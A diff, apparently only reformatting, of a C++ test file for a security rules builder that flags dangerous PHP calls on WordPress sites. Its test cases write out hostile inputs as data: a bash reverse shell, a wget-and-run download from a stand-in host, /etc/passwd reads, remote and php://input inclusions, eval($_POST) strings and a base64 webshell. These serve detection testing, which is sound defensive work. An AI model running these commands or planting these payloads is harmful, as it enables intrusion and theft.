@@ -1,4 +1,5 @@
-// The rules builder end to end: the sample ruleset built, loaded and checked call by call in both database forms, bad rulesets, the command line and the lock.
+// The rules builder end to end: the sample ruleset built, loaded and checked call by call in both
+// database forms, bad rulesets, the command line and the lock.
 #include <gtest/gtest.h>
 
 #include <dirent.h>
@@ -69,8 +70,8 @@ void snapshot(const std::string &dir, std::map<std::string, std::string> *out) {
       snapshot(p, out);
     } else {
       const std::string bytes = scratch_dir::read(p);
-      (*out)[p] = std::to_string(bytes.size()) + "/" +
-                  std::to_string(std::hash<std::string>()(bytes));
+      (*out)[p] =
+          std::to_string(bytes.size()) + "/" + std::to_string(std::hash<std::string>()(bytes));
     }
   }
   ::closedir(d);
@@ -191,10 +192,10 @@ struct call_case {
   int region_rule;  // expected with the rules region
 };
 
-const std::string kPacked =
-    "eval(gzinflate(base64_decode('80jNycnXUSjPL8pJUQQA')));";
+const std::string kPacked = "eval(gzinflate(base64_decode('80jNycnXUSjPL8pJUQQA')));";
 const std::string kLongLiteral =
-    "$x=base64_decode('ZXZhbCgkX1BPU1RbImNtZCJdKTsgZWNobyAnb2snOyBleGl0OyBldmFsKCRfUE9TVFsiY21kIl0pOw==');";
+    "$x=base64_decode('"
+    "ZXZhbCgkX1BPU1RbImNtZCJdKTsgZWNobyAnb2snOyBleGl0OyBldmFsKCRfUE9TVFsiY21kIl0pOw==');";
 
 const call_case kCalls[] = {
     // Code evaluation.
@@ -203,22 +204,50 @@ const call_case kCalls[] = {
     {"/var/www/html/index.php", "assert", {"@eval($_POST['c']);"}, 5003, 1002},
     {"/var/www/html/index.php", "eval", {"return 1 + 2;"}, 0, 0},
     {"/var/www/html/index.php", "eval", {"echo '$_POST[\"a\"] is quoted';"}, 0, 0},
-    {"/var/www/html/index.php", "eval", {"use \\LightnCandy\\SafeString; eval($_POST['x']);"}, 0, 1002},
+    {"/var/www/html/index.php",
+     "eval",
+     {"use \\LightnCandy\\SafeString; eval($_POST['x']);"},
+     0,
+     1002},
     // Shell execution.
     {"/var/www/html/index.php", "system", {"uname -a"}, 5101, 2001},
     {"/var/www/html/index.php", "exec", {"ls; cat /etc/passwd"}, 5101, 2001},
-    {"/var/www/html/index.php", "shell_exec", {"bash -c 'bash -i >& /dev/tcp/10.0.0.1/4444 0>&1'"}, 5101, 2001},
-    {"/var/www/html/index.php", "popen", {"wget http://x.example/s.sh -O /tmp/s.sh; sh /tmp/s.sh", "r"}, 5102, 2002},
+    {"/var/www/html/index.php",
+     "shell_exec",
+     {"bash -c 'bash -i >& /dev/tcp/10.0.0.1/4444 0>&1'"},
+     5101,
+     2001},
+    {"/var/www/html/index.php",
+     "popen",
+     {"wget http://x.example/s.sh -O /tmp/s.sh; sh /tmp/s.sh", "r"},
+     5102,
+     2002},
     {"/var/www/html/index.php", "proc_open", {"/usr/bin/convert -version"}, 0, 0},
     {"/var/www/html/index.php", "system", {"identify -format %w img.png"}, 0, 0},
     // Inclusion.
     {"/var/www/html/index.php", "include", {"php://input"}, 5201, 3001},
-    {"/var/www/html/index.php", "require_once", {"data:text/plain;base64,PD9waHAgcGhwaW5mbygpOw=="}, 5201, 3001},
-    {"/var/www/html/index.php", "include", {"phar:///var/www/html/wp-content/uploads/a.jpg/x.php"}, 5201, 3001},
+    {"/var/www/html/index.php",
+     "require_once",
+     {"data:text/plain;base64,PD9waHAgcGhwaW5mbygpOw=="},
+     5201,
+     3001},
+    {"/var/www/html/index.php",
+     "include",
+     {"phar:///var/www/html/wp-content/uploads/a.jpg/x.php"},
+     5201,
+     3001},
     {"/var/www/html/index.php", "include", {"http://shell-drop.example/x.txt"}, 5202, 3001},
     {"/var/www/html/index.php", "include", {"/tmp/sess_abc.php"}, 5203, 3002},
-    {"/var/www/html/index.php", "include", {"/var/www/html/wp-content/uploads/2024/05/x.php"}, 5203, 3002},
-    {"/var/www/html/index.php", "include", {"/var/www/html/wp-content/uploads/wpo-cache/p.php"}, 5203, 0},
+    {"/var/www/html/index.php",
+     "include",
+     {"/var/www/html/wp-content/uploads/2024/05/x.php"},
+     5203,
+     3002},
+    {"/var/www/html/index.php",
+     "include",
+     {"/var/www/html/wp-content/uploads/wpo-cache/p.php"},
+     5203,
+     0},
     {"/var/www/html/index.php", "include", {"/var/www/html/wp-includes/version.php"}, 0, 0},
     {"/var/www/html/index.php", "fopen", {"/var/www/html/wp-content/uploads/x.php", "w"}, 5204, 0},
     {"/var/www/html/index.php", "fopen", {"/var/www/html/wp-content/uploads/x.php", "rb"}, 0, 0},
@@ -226,13 +255,20 @@ const call_case kCalls[] = {
     {"/var/www/html/index.php", "fsockopen", {"mx.example.org", "25"}, 5301, 4001},
     {"/var/www/html/index.php", "stream_socket_client", {"smtp.example.org:587"}, 5301, 4001},
     {"/var/www/html/index.php", "fsockopen", {"api.example.org", "443"}, 0, 0},
-    {"/var/www/html/index.php", "file_get_contents", {"https://www.shell-drop.example/p.txt"}, 5401, 0},
+    {"/var/www/html/index.php",
+     "file_get_contents",
+     {"https://www.shell-drop.example/p.txt"},
+     5401,
+     0},
     {"/var/www/html/index.php", "file_get_contents", {"https://api.wordpress.org/x"}, 0, 0},
     // Per-script rules: WordPress entry points and uploads.
     {"/var/www/html/wp-login.php", "proc_open", {"/usr/bin/convert -version"}, 7001, 7001},
     {"/var/www/html/wp-content/uploads/x.php", "eval", {"return 1;"}, 7002, 7002},
-    {"/var/www/html/wp-admin/async-upload.php", "move_uploaded_file",
-     {"/tmp/phpA1b2", "/var/www/html/wp-content/uploads/2024/shell.php"}, 7003, 7003},
+    {"/var/www/html/wp-admin/async-upload.php",
+     "move_uploaded_file",
+     {"/tmp/phpA1b2", "/var/www/html/wp-content/uploads/2024/shell.php"},
+     7003,
+     7003},
     // Whitelisted for the core updater, and a known-good file.
     {"/var/www/html/wp-admin/update-core.php", "include", {"/tmp/wordpress/version.php"}, 0, 0},
     {"/var/www/html/wp-admin/includes/class-pclzip.php", "include", {"/tmp/pclzip/a.php"}, 5203, 0},
@@ -390,8 +426,7 @@ const bad_case kBad[] = {
      ":4: rule 14: function \"evall\" is not defined\n"
      ":6: exclusion x: disables rule 99, which is not a signature rule\n"
      ":8: whitelist: rule 98 is not defined\n"},
-    {"rule in no group",
-     "rules: [{id: 15, name: a}]\n",
+    {"rule in no group", "rules: [{id: 15, name: a}]\n",
      ":1: rule 15: belongs to no group (\"groups\"), so it would never run\n"},
     {"whitelist too big for version 3",
      "settings: {whitelist_version: 3}\n"
@@ -435,7 +470,8 @@ TEST(RulesBuildBadInput, ProblemsOfSeveralFilesInOneRun) {
   EXPECT_EQ(build(tmp.path(), tmp.file("out"), false),
             tmp.file("a.yaml") +
                 ":2: rule 1: \"kind\" must be parameter, file_marker or file_marker_or_excluded\n" +
-                tmp.file("b.json") + ":1: rule: expected an integer from 1 to 4294967295, not \"x\"\n");
+                tmp.file("b.json") +
+                ":1: rule: expected an integer from 1 to 4294967295, not \"x\"\n");
 }
 
 // ---- the command line ---------------------------------------------------------------
@@ -465,8 +501,9 @@ TEST(RulesBuildTool, ExitStatusesAndCheckWritesNothing) {
     EXPECT_EQ(r.err.substr(0, std::strlen(c.err_begins)), c.err_begins) << r.err;
   }
   EXPECT_EQ(run_tool({"--check", bad}, tmp).err,
-            bad + ":1: \"rules\" must be a list, not a scalar\n"
-                  "zarp-rules-build: 1 problem; nothing written\n");
+            bad +
+                ":1: \"rules\" must be a list, not a scalar\n"
+                "zarp-rules-build: 1 problem; nothing written\n");
   struct stat st;
   EXPECT_NE(::stat(out.c_str(), &st), 0);  // --check made nothing
   EXPECT_EQ(run_tool({"--out", out, kSampleRules}, tmp).status, 0);
@@ -489,7 +526,7 @@ TEST(RulesBuildLock, PlainDumpIsRenamedUnderTheExclusiveLock) {
   ASSERT_GE(child, 0);
   if (child == 0) {
     const int fd = ::open(lock_path.c_str(), O_RDONLY);
-    struct flock lk{};
+    struct flock lk {};
     lk.l_type = F_RDLCK;
     lk.l_whence = SEEK_SET;
     if (fd < 0 || ::fcntl(fd, F_SETLKW, &lk) != 0) ::_exit(10);
